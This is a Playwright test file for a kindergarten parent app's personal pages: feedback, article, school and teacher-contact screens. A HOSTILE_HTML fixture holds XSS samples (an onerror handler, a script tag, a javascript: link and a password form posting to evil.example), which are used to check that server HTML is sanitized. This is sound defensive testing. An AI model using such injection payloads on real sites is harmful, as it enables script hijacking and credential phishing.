import type { Page } from '@playwright/test'
import { test, expect, gotoRoute, signIn } from './fixtures'

/**
 * Locators start from the top frame so that they do not match a page lying under it. A locator is
 * resolved anew at each use, so the same string follows whichever frame is on top after a
 * navigation.
 */
const top = '.page-frame.is-top'
const MY = 'pages/tab/my/my/indexTwo'
const PICTURE = 'public/static/logo.png'

/** Opens a route on top of the page shown, as typing it into the address bar does. */
async function openOnTop(page: Page, route: string): Promise<void> {
  // The callback runs in the browser and cannot see this scope, so the route is passed as an
  // argument. Changing only the hash does not reload the document, so the page below stays in
  // place.
  await page.evaluate((r) => (location.hash = `#/${r}`), route)
  // The attribute carries no query: 'pages/index/relativeInfo/index?type=1' is awaited as
  // 'pages/index/relativeInfo/index'. Waiting here keeps the next locator from acting on the old
  // frame.
  await expect(page.locator(top)).toHaveAttribute('data-route', route.split('?')[0])
}

async function scrollTop(page: Page, y: number): Promise<void> {
  // The frame scrolls in its own element, not in the window. The browser clamps a position past
  // the end, so 100000 simply means the bottom.
  await page.locator(`${top} .page-scroll`).evaluate((el, to) => el.scrollTo(0, to), y)
}

/**
 * Returns the assertion's promise, so a caller must await it. The route has to be given without a
 * query.
 */
const onTop = (page: Page, route: string) => expect(page.locator(top)).toHaveAttribute('data-route', route)

test('feedback: the simple page, the typed form with a screenshot, then the history', async ({ page }) => {
  await signIn(page)
  await gotoRoute(page, MY)
  await page.locator(`${top} .my-row`, { hasText: '向我们提供反馈' }).tap()
  await onTop(page, 'pages/index/fankui/index')
  await page.locator(`${top} .fk-submit`).tap()
  await expect(page.locator('.van-toast').getByText('请输入反馈内容')).toBeVisible()
  await page.locator(`${top} textarea[name=body]`).fill('希望增加夜间模式')
  await page.locator(`${top} .fk-submit`).tap()
  await expect(page.locator('.van-toast').getByText('反馈成功')).toBeVisible()
  await onTop(page, MY)

  await openOnTop(page, 'pages/index/setting/feedback/index')
  const form = page.locator(top)
  await expect(form.locator('.fb-type')).toHaveCount(4)
  await expect(form.locator('.fb-type--on')).toHaveText('功能异常')
  await form.locator('.fb-type', { hasText: '体验问题' }).tap()
  await expect(form.locator('.fb-type--on')).toHaveText('体验问题')
  await form.locator('textarea[name=body]').fill('截图里的按钮点了没有反应。'.repeat(20))
  await expect(form.locator('.fb-counter')).toHaveText('200/200')
  const chooser = page.waitForEvent('filechooser')
  await form.locator('.fb-add').tap()
  await (await chooser).setFiles(PICTURE)
  await expect(form.locator('.fb-tile-img')).toHaveCount(1)
  await form.locator('input[name=contact]').fill('13800000001')
  await page.screenshot({ path: '/tmp/personal-feedback-form.png' })
  await form.locator('.fb-submit').tap()
  await expect(page.locator('.van-toast').getByText('提交成功')).toBeVisible()
  await onTop(page, MY)

  await openOnTop(page, 'pages/index/setting/feedback/index')
  await page.locator(`${top} .fb-history`).tap()
  await onTop(page, 'pages/index/setting/my-feedback/index')
  const items = page.locator(`${top} .mf-item`)
  await expect(items.first()).toContainText('截图里的按钮点了没有反应。')
  await expect(items.first()).toContainText('反馈类型:体验问题')
  await expect(items.first().locator('.mf-pic')).toHaveCount(1)
  await expect(items.nth(1)).toContainText('希望增加夜间模式')
  await expect(items.nth(1)).toContainText('联系方式:无')
  await expect(page.locator(top)).toContainText('平台回复:')
  await expect(page.locator(top)).not.toContainText('undefined')
  await page.screenshot({ path: '/tmp/personal-my-feedback.png' })
})

test('the article pages: parent notice with its fading bar, about, contact and terms', async ({ page }) => {
  await signIn(page)
  await gotoRoute(page, MY)
  await page.locator(`${top} .my-tile`, { hasText: '家长须知' }).tap()
  await onTop(page, 'pages/index/jiazhang/index')
  await expect(page.locator(`${top} .jz-article`)).toContainText('入园与离园')
  const bar = page.locator(`${top} .qo-custom__bar`)
  await expect(bar).toHaveCSS('background-color', 'rgba(255, 255, 255, 0)')
  await page.screenshot({ path: '/tmp/personal-jiazhang.png' })
  await scrollTop(page, 400)
  await expect(bar).toHaveCSS('background-color', 'rgb(255, 255, 255)')
  await scrollTop(page, 0)
  await expect(bar).toHaveCSS('background-color', 'rgba(255, 255, 255, 0)')
  await page.locator(top).getByRole('button', { name: '返回', exact: true }).tap()
  await onTop(page, MY)

  for (const [row, text] of [
    ['关于我们', '共育平台'],
    ['联系我们', '欢迎联系云舟科技邮箱：service@heya.example'],
    ['细则及条款', '本应用的功能以幼儿园开通的为准'],
  ]) {
    await page.locator(`${top} .my-row`, { hasText: row }).tap()
    await onTop(page, 'pages/index/women/index')
    await expect(page.locator(`${top} .women-heading`)).toHaveText(row)
    await expect(page.locator(`${top} .women-block`)).toContainText(text)
    if (row === '联系我们') await page.screenshot({ path: '/tmp/personal-women.png' })
    await page.locator(`${top} .women-ok`).tap()
    await onTop(page, MY)
  }
})

/**
 * One sample per rule: a paragraph that must survive, an image handler, a script, a form with its
 * fields, a script link, a web link and a link inside a drawing. The three script samples write
 * different numbers, so a failure shows which one ran.
 */
const HOSTILE_HTML =
  '<p class="kept">正文</p>' +
  '<img src="/nope.png" onerror="window.__pwned = 1">' +
  '<script>window.__pwned = 2</script>' +
  '<form action="https://evil.example/"><input name="pw"><button>提交</button></form>' +
  '<a class="js" href="javascript:window.__pwned=3">点我</a>' +
  '<a class="web" href="https://example.org/heya">园所相册</a>' +
  '<svg class="drawn" width="120" height="40"><a href="https://example.org/drawn"><rect width="120" height="40"/></a></svg>'

// The loop registers one test per entry. The first API answers with the HTML itself, the second
// with an object holding it in introduce, so both shapes go through the same checks.
for (const [name, route, path, data, article] of [
  [
    'parent notice',
    'pages/index/jiazhang/index',
    '/api/v1/index/getParentNotice',
    HOSTILE_HTML,
    '.jz-article',
  ],
  [
    'school overview',
    'pages/index/schoolInfo/index',
    '/api/v1/park/getSchoolIntroduceData',
    { name: '禾芽实验幼儿园', logo: '', introduce: HOSTILE_HTML },
    '.school-introduce',
  ],
] as const) {
  test(`the ${name} draws server HTML without scripts, handlers or forms; links open outside`, async ({
    page,
    context,
  }) => {
    // Both answers are set before the route opens, since the page may ask at once. The second is
    // set on the context because a link opens a new page, which page.route would not cover.
    await page.route(`**${path}`, (r) => r.fulfill({ json: { code: 1, msg: 'ok', data } }))
    await context.route('https://example.org/**', (r) => r.fulfill({ body: 'outside' }))
    await gotoRoute(page, route)
    const body = page.locator(`${top} ${article}`)
    await expect(body.locator('.kept')).toHaveText('正文')
    await expect(body.locator('script, form, input, button')).toHaveCount(0)
    // The pattern matches even an empty value, so this passes only when the attribute is absent.
    await expect(body.locator('img')).not.toHaveAttribute('onerror', /.*/)
    await body.locator('a.js').tap()
    // Read after the tap on the script link, so that link has had its chance to write 3 as well.
    expect(await page.evaluate(() => (window as { __pwned?: number }).__pwned)).toBeUndefined()
    await onTop(page, route)
    const opened = context.waitForEvent('page')
    await body.locator('a.web').tap()
    expect((await opened).url()).toBe('https://example.org/heya')
    await onTop(page, route)
    // A link inside a drawing opens outside too; the app's window stays.
    const drawn = context.waitForEvent('page')
    // The tap lands on the rect, not on the link around it, so the page has to act on a link that
    // is an ancestor of the target.
    await body.locator('svg.drawn rect').tap()
    expect((await drawn).url()).toBe('https://example.org/drawn')
    await onTop(page, route)
  })
}

test('the teacher phones, the school, the teacher list page 2, a detail and "了解"', async ({
  page,
  context,
}) => {
  await signIn(page)
  await gotoRoute(page, MY)
  // The dialler is outside the browser: what reaches it is the window the page asks for.
  const cdp = await context.newCDPSession(page)
  await cdp.send('Page.enable')
  const dialled: string[] = []
  cdp.on('Page.windowOpen', (e: { url: string }) => {
    if (e.url.startsWith('tel:')) dialled.push(e.url)
  })
  await page.locator(`${top} .my-tile`, { hasText: '老师电话' }).tap()
  await onTop(page, 'pages/index/relativeInfo/index')
  await expect(page.locator(`${top} .info-title`)).toHaveText('老师电话')
  await expect(page.locator(`${top} .contact`)).toHaveCount(3)
  await expect(page.locator(`${top} .contact-icon`).last()).toHaveAttribute('src', '/static/my/27.png')
  await page.screenshot({ path: '/tmp/personal-relativeInfo.png' })
  await page.locator(`${top} .info-ok`).tap()
  await onTop(page, MY)

  await openOnTop(page, 'pages/index/schoolInfo/index')
  await expect(page.locator(`${top} .school-name`)).toHaveText('禾芽实验幼儿园')
  await expect(page.locator(`${top} .school-introduce img`)).toBeVisible()
  await page.screenshot({ path: '/tmp/personal-schoolInfo.png' })
  // the album link opens a page the demo server serves, outside the app
  const album = page.waitForEvent('popup')
  await page.locator(`${top} .school-introduce a`, { hasText: '园所相册' }).tap()
  const opened = await album
  await expect(opened.locator('h1')).toHaveText('园所相册')
  await expect(opened.locator('figure img').first()).toBeVisible()
  await opened.close()
  await page.locator(`${top} .info-ok`).tap()
  await onTop(page, MY)

  await openOnTop(page, 'pages/index/teacherInfo/index')
  const rows = page.locator(`${top} .teacher`)
  await expect(rows).toHaveCount(15)
  await page.screenshot({ path: '/tmp/personal-teacherInfo.png' })
  await scrollTop(page, 100000)
  await expect(rows).toHaveCount(20)
  await rows.nth(6).tap()
  await onTop(page, 'pages/index/teacherInfodetail/index')
  await expect(page.locator(`${top} .detail-name`)).not.toBeEmpty()
  await expect(page.locator(`${top} .detail-value`).nth(1)).toHaveValue('')
  await expect(page.locator(`${top} .detail-value`).nth(1)).toHaveAttribute('placeholder', '请输入')
  await page.screenshot({ path: '/tmp/personal-teacherInfodetail.png' })
  await page.locator(`${top} .info-ok`).tap()
  await onTop(page, 'pages/index/teacherInfo/index')
  await expect(rows).toHaveCount(20)

  await openOnTop(page, 'pages/index/relativeInfo/index?type=1')
  await page.locator(`${top} .contact`).first().tap()
  await expect.poll(() => dialled).toEqual(['tel:057188886666'])
  await onTop(page, 'pages/index/relativeInfo/index')
})

test('the fixed pages: teacher phone and roster', async ({ page }) => {
  await signIn(page)
  await gotoRoute(page, 'pages/index/laoshi/index')
  await expect(page.locator(`${top} .big-title-text`)).toHaveText('老师电话')
  // The splash must be gone before the picture is taken, or it could cover the page.
  await expect(page.locator('#splash')).toHaveCount(0)
  await page.screenshot({ path: '/tmp/personal-laoshi.png' })
  await gotoRoute(page, 'pages/index/roster/index')
  await expect(page.locator(`${top} .roster-title`)).toHaveText('花名册')
  await expect(page.locator('#splash')).toHaveCount(0)
  await page.screenshot({ path: '/tmp/personal-roster.png' })
  await page.locator(`${top} .roster-child`).tap()
  await onTop(page, 'pages/user/user/info/boby')
})
